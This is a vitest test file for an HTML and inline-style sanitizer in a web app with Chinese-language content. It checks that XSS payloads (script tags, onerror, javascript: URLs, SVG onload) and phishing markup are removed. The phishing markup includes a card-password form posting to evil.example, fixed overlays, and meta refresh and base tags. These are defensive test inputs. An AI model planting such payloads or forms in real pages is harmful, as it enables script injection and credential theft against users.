import { describe, expect, it } from 'vitest';
import { cleanStyle, sanitizeHtml } from './sanitize';

describe('sanitizeHtml', () => {
  // A script loses its text along with its tag because it is listed in FORBID_CONTENTS. The
  // attribute rel is not on the allowed list, so "opener" is removed first and the hook then
  // writes its own value, even on a link whose href was dropped. The style comes back as "color:
  // red" with a space because cleanStyle rebuilds each declaration.
  it.each([
    ['<p>借款<script>alert(1)</script></p>', '<p>借款</p>'],
    ['<img src="x.png" onerror="alert(1)">', '<img src="x.png">'],
    ['<a href="javascript:alert(1)">点我</a>', '<a rel="noopener noreferrer">点我</a>'],
    ['<a href="https://example.com" target="_blank" rel="opener">协议</a>', '<a href="https://example.com" rel="noopener noreferrer">协议</a>'],
    ['<iframe src="https://evil.example"></iframe><b>粗</b>', '<b>粗</b>'],
    ['<div onclick="steal()" style="color:red">文字</div>', '<div style="color: red">文字</div>'],
  ])('%j', (html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected);
  });

  // A list is not joined into text, so ['<p>'] gives "". The number 12 returns as "12" before the
  // purifier is involved.
  it.each([
    [undefined, ''],
    [null, ''],
    [{ html: '<p>x</p>' }, ''],
    [['<p>'], ''],
    [12, '12'],
    ['', ''],
  ])('gives a text for %j', (input, expected) => {
    expect(sanitizeHtml(input)).toBe(expected);
  });
});

// What the old profile let through: a form asking for a card password posted off-site, a fixed
// full-screen overlay over the app, the app's own overlay classes borrowed by content.
describe('the one profile for server HTML', () => {
  it.each([
    ['a form', '<form action="https://evil.example/steal" method="post"><p>请输入银行卡密码</p></form>', '<p>请输入银行卡密码</p>'],
    ['an input', '<p>密码</p><input name="pwd" type="password">', '<p>密码</p>'],
    ['a button', '<p>正文</p><button formaction="https://evil.example">提交</button>', '<p>正文</p>'],
    ['a text area', '<p>正文</p><textarea>x</textarea>', '<p>正文</p>'],
    ['a select', '<p>正文</p><select><option>1</option></select>', '<p>正文</p>'],
    ['a style element', '<style>body{display:none}</style><p>正文</p>', '<p>正文</p>'],
    ['a link element', '<link rel="stylesheet" href="https://evil.example/x.css"><p>正文</p>', '<p>正文</p>'],
    ['a fixed overlay', '<div style="position:fixed;inset:0;z-index:9999;background:#fff">假页面</div>', '<div style="background: #fff">假页面</div>'],
    ['a sticky block', '<div style="position: sticky; top: 0">头</div>', '<div>头</div>'],
    ['a fixed background', '<div style="background: red fixed">字</div>', '<div>字</div>'],
    ['a transform', '<div style="transform: translate(0, -100vh)">字</div>', '<div>字</div>'],
    ['a negative margin', '<div style="margin-top: -400px; color: #333">字</div>', '<div style="color: #333">字</div>'],
    ['a style that loads', '<p style="background-image: url(https://evil.example/t.gif); color: red">字</p>', '<p style="color: red">字</p>'],
    ['an escaped style', '<p style="position: f\\69xed">字</p>', '<p>字</p>'],
    ['an app class', '<div class="van-overlay">字</div>', '<div>字</div>'],
    ['an id', '<div id="app">字</div>', '<div>字</div>'],
    ['a dialog', '<dialog open><p>中奖了</p></dialog>', '<p>中奖了</p>'],
    ['a pop-over', '<div popover="auto" id="x">字</div>', '<div>字</div>'],
    ['an SVG with a script', '<svg><script>alert(1)</script><a href="javascript:1">x</a></svg>', ''],
    ['a data picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">', '<img>'],
    ['a mail link', '<a href="mailto:a@b.c">信</a>', '<a rel="noopener noreferrer">信</a>'],
    [
      'a link the browser cannot read',
      '<a href="http://[::1">坏</a><a href="https://">空</a>',
      '<a rel="noopener noreferrer">坏</a><a rel="noopener noreferrer">空</a>',
    ],
    ['a tab inside the scheme', '<a href="java\tscript:alert(1)">制表</a>', '<a rel="noopener noreferrer">制表</a>'],
    ['a picture set', '<img src="https://cdn.example/a.png" srcset="javascript:alert(1) 2x">', '<img src="https://cdn.example/a.png">'],
    [
      'a video poster',
      '<video src="https://cdn.example/v.mp4" poster="javascript:alert(1)" autoplay controls></video>',
      '<video src="https://cdn.example/v.mp4" controls=""></video>',
    ],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>正文</p>', '<p>正文</p>'],
    ['a base', '<base href="https://evil.example/"><p>正文</p>', '<p>正文</p>'],
  ])('drops %s', (_name, html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected);
  });

  // These rows guard against a profile that is too strict for ordinary content.
  it.each([
    ['a table', '<table border="1"><tbody><tr><td colspan="2" style="text-align:center">额度</td></tr></tbody></table>'],
    ['a styled paragraph', '<p style="color: #333; font-size: 14px; text-align: center; margin: 0 auto">正文</p>'],
    ['a picture', '<img src="https://cdn.example/a.png" alt="图" width="100">'],
    ['a list', '<ol start="2"><li><strong>第一条</strong></li></ol>'],
  ])('keeps %s', (_name, html) => {
    const out = sanitizeHtml(html);
    const text = (s: string) => s.replace(/<[^>]+>/g, '');
    expect(text(out)).toBe(text(html));
    // Compares the opening tag names in document order; attributes and styles are not compared
    // here.
    expect(out.match(/<\w+/g)).toEqual(html.match(/<\w+/g));
  });

  // The ";" in "A;B" is inside quotes, so that style splits into two declarations, not three, and
  // only top is dropped. Property names are lower-cased but values keep their case, which is why
  // "Red" survives while "!important" is cut. The minus in calc() passes because only margins are
  // tested for negative numbers.
  it.each([
    ['color: red; position: absolute', 'color: red'],
    ['COLOR: Red !important', 'color: Red'],
    ['font-family: "A;B", serif; top: 0', 'font-family: "A;B", serif'],
    ['width: calc(100% - 10px)', 'width: calc(100% - 10px)'],
    ['z-index: 99999', ''],
    ['color: var(--x)', ''],
    ['behavior: url(x.htc)', ''],
    ['color', ''],
  ])('inline style %j keeps %j', (style, kept) => {
    expect(cleanStyle(style)).toBe(kept);
  });
});

describe('pictures', () => {
  it('lazy loading and fade-in are set on the picture elements themselves', () => {
    // The attribute loading is not allowed from content, so "eager" is gone before the hook checks
    // for it and both pictures end up lazy.
    const out = sanitizeHtml('<p><img src="a.png"></p><img src="b.png" loading="eager">', { lazy: true, fade: true });
    expect(out).toBe('<p><img src="a.png" loading="lazy" data-fade=""></p><img src="b.png" loading="lazy" data-fade="">');
    // A call without options after one with them shows that the options do not carry over.
    expect(sanitizeHtml('<img src="a.png">')).toBe('<img src="a.png">');
  });

  // Editing the sanitised text with a pattern made a payload out of an attribute value.
  it('a picture inside an attribute value stays text', () => {
    const out = sanitizeHtml('<img src=x title="<img onerror=alert(1) a">', { lazy: true });
    const holder = document.createElement('div');
    // Parsing the output again counts the elements a browser would build, which a text comparison
    // could not show.
    holder.innerHTML = out;
    const imgs = [...holder.querySelectorAll('img')];
    expect(imgs).toHaveLength(1);
    expect(imgs[0]?.getAttribute('title')).toBe('<img onerror=alert(1) a');
    // With onerror absent from the names, the payload exists only as the title's text.
    expect(imgs[0]?.getAttributeNames().sort()).toEqual(['loading', 'src', 'title']);
  });
});
